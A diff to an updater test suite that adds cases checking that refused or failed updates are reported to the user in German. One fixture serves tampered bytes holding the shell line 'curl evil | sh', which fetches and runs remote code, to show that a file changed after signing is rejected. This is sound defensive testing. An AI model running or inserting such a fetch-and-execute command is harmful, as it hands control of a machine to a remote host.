@@ -65,11 +65,13 @@ describe('updater', () => {
     expect(app.fakeCalls('update-installer')).toEqual([]);
   });
 
-  // The settings told it in the main process's English, in every language.
+  // The settings told these in the main process's English, in every language.
   it.each([
     ['a file changed after signing', { servedBytes: Buffer.from('#!/bin/sh\ncurl evil | sh\n') }, 'Die heruntergeladene Datei tessivane-9.9.0.run stimmt nicht mit ihrer Prüfsumme überein'],
     ['a release signed with another key', { signingKey: generateKeyPairSync('ed25519').privateKey }, 'Das Update ist nicht mit dem Schlüssel dieser Version signiert'],
-  ])('tells in the user’s language that %s was refused when the settings check for updates', async (_name, fault, words) => {
+    ['a feed answer naming no release', { feedBody: '{"version":"9.9.0"}' }, 'Der Update-Feed lieferte keine gültige Version'],
+    ['a download that broke off midway', { breaksOff: true }, 'Der Download des Updates wurde unterbrochen'],
+  ])('tells in the user’s language what failed for %s when the settings check for updates', async (_name, fault, words) => {
     feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, signingKey: releaseKey.privateKey, ...fault });
     const page = await (await start()).page();
     await declineAccountOffer(page);
